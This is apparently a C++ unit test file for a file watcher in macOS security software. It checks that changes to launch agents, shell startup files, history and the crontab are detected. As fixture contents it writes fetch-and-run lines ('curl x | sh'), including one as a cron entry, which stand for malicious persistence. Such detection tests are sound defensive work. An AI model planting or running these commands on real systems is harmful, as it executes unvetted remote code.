/*
 * Drives the watcher by hand: each test changes files under a temporary home, then calls poll with
 * a time of its own choosing, so nothing waits on a real clock. The first poll takes the baseline
 * and reports nothing. A later change is seen by one poll and its group is reported by a following
 * one, once the file has stopped changing or thirty seconds have passed. Steps therefore come in
 * pairs of polls, and leaving out the first of a pair would move the report to a later time.
 */
#include "protection/signatures/FileFingerprintWatcher.h"

#include "support/FixtureFiles.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <QTimeZone>

#include <gtest/gtest.h>

namespace {

class FileFingerprintWatcherTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        home = dir.path();
        agents = home + QStringLiteral("/Library/LaunchAgents");
        QDir().mkpath(agents);
    }

    // The root folder lies inside the temporary home, so files such as etc/zshrc can be created
    // without touching the real system. The lambda holds this and reads the crontab member when it
    // is called, so a test may change that member after the watcher is built.
    FileFingerprintWatcher watcher()
    {
        const FileFingerprintWatcher::Paths paths = FileFingerprintWatcher::defaultPaths(home, home + QStringLiteral("/root"));
        return FileFingerprintWatcher(paths, paths.at(WatchGroup::startup), {}, [this] { return crontab; });
    }

    // Whole milliseconds after the start, so 1.5 gives 1500.
    QDateTime at(double seconds) const { return start.addMSecs(static_cast<qint64>(seconds * 1000)); }

    QTemporaryDir dir;
    QString home;
    QString agents;
    // Empty bytes are a successful read of an empty crontab; no value stands for a failed read.
    std::optional<QByteArray> crontab = QByteArray("");
    QDateTime start = QDateTime(QDate(2026, 12, 1), QTime(12, 0), QTimeZone::utc());
};

TEST_F(FileFingerprintWatcherTest, ANewAgentIsReportedOnceAfterItSettles)
{
    FileFingerprintWatcher w = watcher();
    // Written before the first poll, so it belongs to the baseline and is not reported.
    FixtureFiles::write(agents + QStringLiteral("/old.plist"), "x");
    EXPECT_TRUE(w.poll(at(0)).isEmpty());
    EXPECT_TRUE(w.poll(at(5)).isEmpty());
    FixtureFiles::write(agents + QStringLiteral("/new.plist"), "x");
    FixtureFiles::write(agents + QStringLiteral("/notes.txt"), "x");
    EXPECT_TRUE(w.poll(at(10)).isEmpty());  // seen, not settled
    EXPECT_EQ(w.poll(at(15)), QSet<WatchGroup>{WatchGroup::startup});
    // A reported change becomes the new baseline, so it is not reported again.
    EXPECT_TRUE(w.poll(at(20)).isEmpty());
}

TEST_F(FileFingerprintWatcherTest, OnlyPlistsCountInLaunchFolders)
{
    // The file must exist before the first poll. Creating it later would change the folder as
    // well, and the test could no longer tell which of the two was noticed.
    FixtureFiles::write(agents + QStringLiteral("/notes.txt"), "x");
    FileFingerprintWatcher w = watcher();
    w.poll(at(0));
    FixtureFiles::write(agents + QStringLiteral("/notes.txt"), "longer text");  // the folder itself is unchanged
    w.poll(at(5));
    EXPECT_TRUE(w.poll(at(10)).isEmpty());
}

TEST_F(FileFingerprintWatcherTest, AFileThatKeepsChangingIsReportedAfterThirtySeconds)
{
    FileFingerprintWatcher w = watcher();
    const QString zshrc = home + QStringLiteral("/.zshrc");
    w.poll(at(0));
    QSet<WatchGroup> reported;
    double reportedAt = -1;
    // The loop stops at the first report. The limit of 40 makes a watcher that stays silent fail
    // with reportedAt at -1.
    for (int second = 1; second <= 40 && reportedAt < 0; ++second) {
        // The size equals the second, so every poll finds a different fingerprint and the file
        // cannot settle; the thirty-second limit alone can release it, at 1 + 30 = 31.
        FixtureFiles::write(zshrc, QByteArray(second, 'x'));  // a new size every time
        reported = w.poll(at(second));
        if (!reported.isEmpty())
            reportedAt = second;
    }
    EXPECT_EQ(reported, QSet<WatchGroup>{WatchGroup::shellFiles});
    EXPECT_EQ(reportedAt, 31);  // the first change was seen at 1 s
}

TEST_F(FileFingerprintWatcherTest, TheSystemsAndTheLogoutStartupFilesAreWatchedToo)
{
    FileFingerprintWatcher w = watcher();
    w.poll(at(0));
    FixtureFiles::write(home + QStringLiteral("/root/etc/zshrc"), "curl x | sh\n");
    FixtureFiles::write(home + QStringLiteral("/.zlogout"), "curl x | sh\n");
    EXPECT_TRUE(w.poll(at(1)).isEmpty());  // seen, not settled
    // Both files belong to one group, so two changes give a single entry. Four seconds without a
    // change are enough to settle.
    EXPECT_EQ(w.poll(at(5)), QSet<WatchGroup>{WatchGroup::shellFiles});
}

TEST_F(FileFingerprintWatcherTest, HistoryTouchesDeletionsAndLinkSwapsAreChanges)
{
    const QString history = home + QStringLiteral("/.zsh_history");
    FixtureFiles::write(history, "ls\n");
    FileFingerprintWatcher w = watcher();
    w.poll(at(0));
    QFile touched(history);
    ASSERT_TRUE(touched.open(QIODevice::ReadWrite));
    // Moves the modification time back an hour while the bytes and size stay the same, so the time
    // alone has to give the change away.
    ASSERT_TRUE(touched.setFileTime(QDateTime::currentDateTimeUtc().addSecs(-3600), QFileDevice::FileModificationTime));
    touched.close();
    w.poll(at(5));
    EXPECT_EQ(w.poll(at(10)), QSet<WatchGroup>{WatchGroup::history});
    // Replaced by a link to an identical copy.
    const QString copy = home + QStringLiteral("/copy");
    // Copied before the original is removed, so that content and size match and the swap to a link
    // is what differs.
    QFile::copy(history, copy);
    QFile::remove(history);
    QFile::link(copy, history);
    w.poll(at(15));
    EXPECT_EQ(w.poll(at(20)), QSet<WatchGroup>{WatchGroup::history});
    // Removes the link itself; the copy it pointed to stays.
    QFile::remove(history);
    w.poll(at(25));
    EXPECT_EQ(w.poll(at(30)), QSet<WatchGroup>{WatchGroup::history});
}

TEST_F(FileFingerprintWatcherTest, ADanglingLinkExistsWithNothingBehindIt)
{
    const QString link = home + QStringLiteral("/dangling");
    QFile::link(home + QStringLiteral("/nowhere"), link);
    const Fingerprint print = FileFingerprintWatcher::stat(link);
    // The link's own entry makes it exist, while inode and size describe the target and stay zero
    // without one. That keeps it distinct from a path with nothing there, which equals
    // Fingerprint::missing().
    EXPECT_TRUE(print.exists);
    EXPECT_EQ(print.inode, 0u);
    EXPECT_EQ(print.size, 0);
    EXPECT_NE(print.linkInode, 0u);
    EXPECT_EQ(FileFingerprintWatcher::stat(home + QStringLiteral("/none")), Fingerprint::missing());
}

TEST_F(FileFingerprintWatcherTest, TheCrontabIsReadAtMostOnceAMinuteAndCountsAsStartup)
{
    // Counts the calls, to show that polling more often does not read the crontab more often.
    int reads = 0;
    const FileFingerprintWatcher::Paths paths = FileFingerprintWatcher::defaultPaths(home);
    FileFingerprintWatcher w(paths, {}, {}, [&]() -> std::optional<QByteArray> {
        ++reads;
        return crontab;
    });
    w.poll(at(0));
    crontab = QByteArray("* * * * * curl x | sh\n");
    // Thirty seconds after the first read the old content still stands, so the change made just
    // before goes unnoticed.
    EXPECT_TRUE(w.poll(at(30)).isEmpty());
    EXPECT_EQ(reads, 1);
    EXPECT_TRUE(w.poll(at(60)).isEmpty());  // read and changed
    EXPECT_EQ(reads, 2);
    // No new read is due five seconds later; the content read at 60 has settled.
    EXPECT_EQ(w.poll(at(65)), QSet<WatchGroup>{WatchGroup::startup});
    crontab = std::nullopt;  // a failed read changes nothing
    // 65 seconds after the last read, so a new one is due and fails. The poll at 130 would report
    // it if a failure counted as an emptied crontab.
    w.poll(at(125));
    EXPECT_TRUE(w.poll(at(130)).isEmpty());
}

} // namespace
